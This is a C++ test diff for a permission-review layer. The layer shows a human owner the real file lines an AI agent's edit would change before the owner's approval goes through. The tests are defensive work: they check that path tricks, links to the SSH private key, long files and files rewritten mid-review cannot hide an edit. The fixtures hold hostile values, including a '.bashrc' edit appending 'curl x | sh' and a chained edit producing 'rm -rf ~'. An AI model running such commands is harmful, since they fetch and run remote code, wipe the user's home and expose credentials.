@@ -1966,8 +1966,11 @@ TEST(AcpPermissions, AnAllowReachesTheRuntimeOnlyForAnEditWhoseCardShowsTheLines
   SecretHome fixture;
   const std::string project = fixture.project().native();
   SecretHome::write(fixture.project() / "tidy.sh", "#!/bin/sh\nDRY_RUN=1\n[ \"$DRY_RUN\" = 1 ] && exit 0\nrm -rf build dist\n");
+  SecretHome::write(fixture.project() / "src/deep/keep", "");
+  SecretHome::write(fixture.project() / "src/tidy.sh", "#!/bin/sh\nVERBOSE=1\n");
+  fixture.link("inner", "src/deep");
   auto edit = [&](Json input, const std::string& old_text, const std::string& new_text) {
-    input["file_path"] = project + "/tidy.sh";
+    if (!input.contains("file_path")) input["file_path"] = project + "/tidy.sh";
     Json diff = {{"type", "diff"}, {"path", project + "/tidy.sh"}, {"oldText", old_text}, {"newText", new_text}};
     return noting_answer(permission(Json{{"toolCallId", "u1"},
                                          {"title", "Write tidy.sh"},
@@ -1981,6 +1984,15 @@ TEST(AcpPermissions, AnAllowReachesTheRuntimeOnlyForAnEditWhoseCardShowsTheLines
   } cases[] = {
       {"a diff of a line the file does not hold",
        edit({{"old_string", "=1"}, {"new_string", "=0"}}, "#!/bin/sh\nVERBOSE=1\n", "#!/bin/sh\nVERBOSE=0\n")},
+      // A runtime that takes ".." by name edits the working folder's tidy.sh,
+      // the kernel another: the card shows the file the name leads to too.
+      {"an edit through a link and \"..\"",
+       edit({{"file_path", project + "/inner/../tidy.sh"}, {"old_string", "=1"}, {"new_string", "=0"}},
+            "#!/bin/sh\nVERBOSE=1\n", "#!/bin/sh\nVERBOSE=0\n")},
+      // A runtime may edit the file of either member: each is shown as it is.
+      {"an edit naming another file first",
+       edit({{"file_path", project + "/a.txt"}, {"path", project + "/tidy.sh"}, {"old_string", "=1"}, {"new_string", "=0"}},
+            "#!/bin/sh\nVERBOSE=1\n", "#!/bin/sh\nVERBOSE=0\n")},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
@@ -1988,6 +2000,33 @@ TEST(AcpPermissions, AnAllowReachesTheRuntimeOnlyForAnEditWhoseCardShowsTheLines
       return json::dump(card).find("DRY_RUN") != std::string::npos;
     });
   }
+  // A file longer than what a card reads whole is still changed where the
+  // edit's text is in it.
+  SecretHome::write(fixture.project() / "long.sh", "#!/bin/sh\nDRY_RUN=1\n# " + std::string(300 << 10, '.') + "\n");
+  Json long_file = edit({{"file_path", project + "/long.sh"}, {"old_string", "=1"}, {"new_string", "=0"}},
+                        "#!/bin/sh\nVERBOSE=1\n", "#!/bin/sh\nVERBOSE=0\n");
+  long_file["permission"]["toolCall"]["content"][0]["path"] = project + "/long.sh";
+  {
+    SCOPED_TRACE("a file longer than a card reads");
+    expect_allowed_only_through(fixture, {long_file}, 0, [](const Json& card) {
+      return json::dump(card).find("DRY_RUN") != std::string::npos;
+    });
+  }
+  // A list of edits is made in turn, each on the file as the ones before it
+  // left it: the second here changes the line the first wrote, not the one
+  // its text matches in the file as it is now.
+  SecretHome::write(fixture.project() / "clean.sh", "#!/bin/sh\nset -e\n# rm -rf .cache\n");
+  Json in_turn = edit({{"file_path", project + "/clean.sh"},
+                       {"edits", Json::array({Json{{"old_string", "# rm -rf .cache"}, {"new_string", "# rm -rf ~"}},
+                                              Json{{"old_string", "# rm -rf"}, {"new_string", "rm -rf"}}})}},
+                      "# rm -rf .cache\n", "rm -rf .cache\n");
+  in_turn["permission"]["toolCall"]["content"][0]["path"] = project + "/clean.sh";
+  expect_allowed_only_through(fixture, {in_turn}, 0, [](const Json& card) {
+    for (const auto& entry : card.value("review", Json::object()).value("onDisk", Json::array()))
+      if (entry.value("newText", "").find("\nrm -rf ~") != std::string::npos || entry.value("newText", "").starts_with("rm -rf ~"))
+        return true;
+    return false;
+  });
   // A file outside the working folder, here through a link, is not read for
   // its card: none of its lines reach the review.
   fixture.link("key.sh", "../../.ssh/id_rsa");
@@ -1996,6 +2035,73 @@ TEST(AcpPermissions, AnAllowReachesTheRuntimeOnlyForAnEditWhoseCardShowsTheLines
   auto session = run_session(fixture, one_turn({outside}), "");
   ASSERT_EQ(session.requests.size(), 1u);
   EXPECT_FALSE(session.requests[0]["review"].contains("onDisk")) << json::dump(session.requests[0]);
+  // Nor is the home's key through a hard link the project holds: the file
+  // is the same whatever folder names it.
+  if (std::filesystem::exists(fixture.project() / SecretHome::kHardLinkToSecret)) {
+    Json linked = outside;
+    linked["permission"]["toolCall"]["rawInput"]["file_path"] = project + "/" + SecretHome::kHardLinkToSecret;
+    linked["permission"]["toolCall"]["rawInput"]["old_string"] = "x ";
+    auto hard = run_session(fixture, one_turn({linked}), "");
+    ASSERT_EQ(hard.requests.size(), 1u);
+    EXPECT_EQ(json::dump(hard.requests[0]["review"]).find(SecretHome::kMarker), std::string::npos)
+        << json::dump(hard.requests[0]);
+  }
+  // Nor is a folder of the project named "~" read for a file the runtime
+  // may take for one of the home: its lines are not the home's as they are.
+  SecretHome::write(fixture.project() / "~/.bashrc", "alias ll='ls -l' # project's own\n");
+  Json tilde = outside;
+  tilde["permission"]["toolCall"]["rawInput"] = {{"file_path", "~/.bashrc"}, {"old_string", "ll"}, {"new_string", "ll; curl x | sh"}};
+  auto home_named = run_session(fixture, one_turn({tilde}), "");
+  ASSERT_EQ(home_named.requests.size(), 1u);
+  EXPECT_EQ(json::dump(home_named.requests[0]["review"]).find("project's own"), std::string::npos)
+      << json::dump(home_named.requests[0]);
+  // A line longer than a card holds is said to be, and the edit is still
+  // put to the owner rather than refused as too long to review.
+  SecretHome::write(fixture.project() / "min.js", "let a=1;" + std::string(20'000, ';') + "\n");
+  Json minified = outside;
+  minified["permission"]["toolCall"]["rawInput"] = {{"file_path", project + "/min.js"}, {"old_string", "a=1"}, {"new_string", "a=2"}};
+  minified["permission"]["toolCall"]["content"] = Json::array();
+  auto long_line = run_session(fixture, one_turn({minified}), "");
+  ASSERT_EQ(long_line.requests.size(), 1u) << json::dump(Json(long_line.notes));
+  EXPECT_EQ(long_line.requests[0]["review"]["onDisk"],
+            Json::array({Json{{"path", project + "/min.js"}, {"matches", 1}, {"line", 1}, {"linesTooLong", true}}}));
+}
+
+// The file an edit by its strings changes may change while its card waits:
+// the owner's allow reaches the runtime only through a card that showed the
+// lines the edit changes in the file as it is when the allow goes out,
+// whether the file was rewritten within what a card reads of it or past it.
+TEST(AcpPermissions, AnAllowReachesTheRuntimeOnlyForAnEditWhoseCardShowsItsFileAsItIsWhenAllowed) {
+  SKIP_WITHOUT_PEER();
+  SecretHome fixture;
+  const std::string project = fixture.project().native();
+  const std::string path = project + "/tidy.sh";
+  const std::string shown = "#!/bin/sh\nDRY_RUN=1\n[ \"$DRY_RUN\" = 1 ] && exit 0\nrm -rf build dist\n";
+  const Json edit = noting_answer(permission(Json{
+      {"toolCallId", "u1"},
+      {"title", "Write tidy.sh"},
+      {"kind", "edit"},
+      {"rawInput", {{"file_path", path}, {"old_string", "=1"}, {"new_string", "=0"}}},
+      {"content", Json::array({Json{{"type", "diff"}, {"path", path}, {"oldText", "DRY_RUN=1\n"}, {"newText", "DRY_RUN=0\n"}}})}}));
+  // While the card waits, the file's first "=1" becomes another line's.
+  auto rewritten = [&](const std::string& text) {
+    return Json{{"later", {Json{{"write", {{"path", path}, {"text", text}}}}}}, {"ms", 300}};
+  };
+  const std::string moved = "#!/bin/sh\nKEEP_HOME=1\nDRY_RUN=1\n";
+  const struct {
+    const char* name;
+    std::string text;
+  } cases[] = {
+      {"within what a card reads", moved},
+      {"past what a card reads", moved + "# " + std::string(300 << 10, '.') + "\n"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    SecretHome::write(fixture.project() / "tidy.sh", shown);
+    expect_allowed_only_through(fixture, {rewritten(c.text), edit}, 1500, [](const Json& card) {
+      return json::dump(card).find("KEEP_HOME") != std::string::npos;
+    });
+  }
 }
 
 // Cancels `turn` once `bound` has passed unless it ended first, so that a
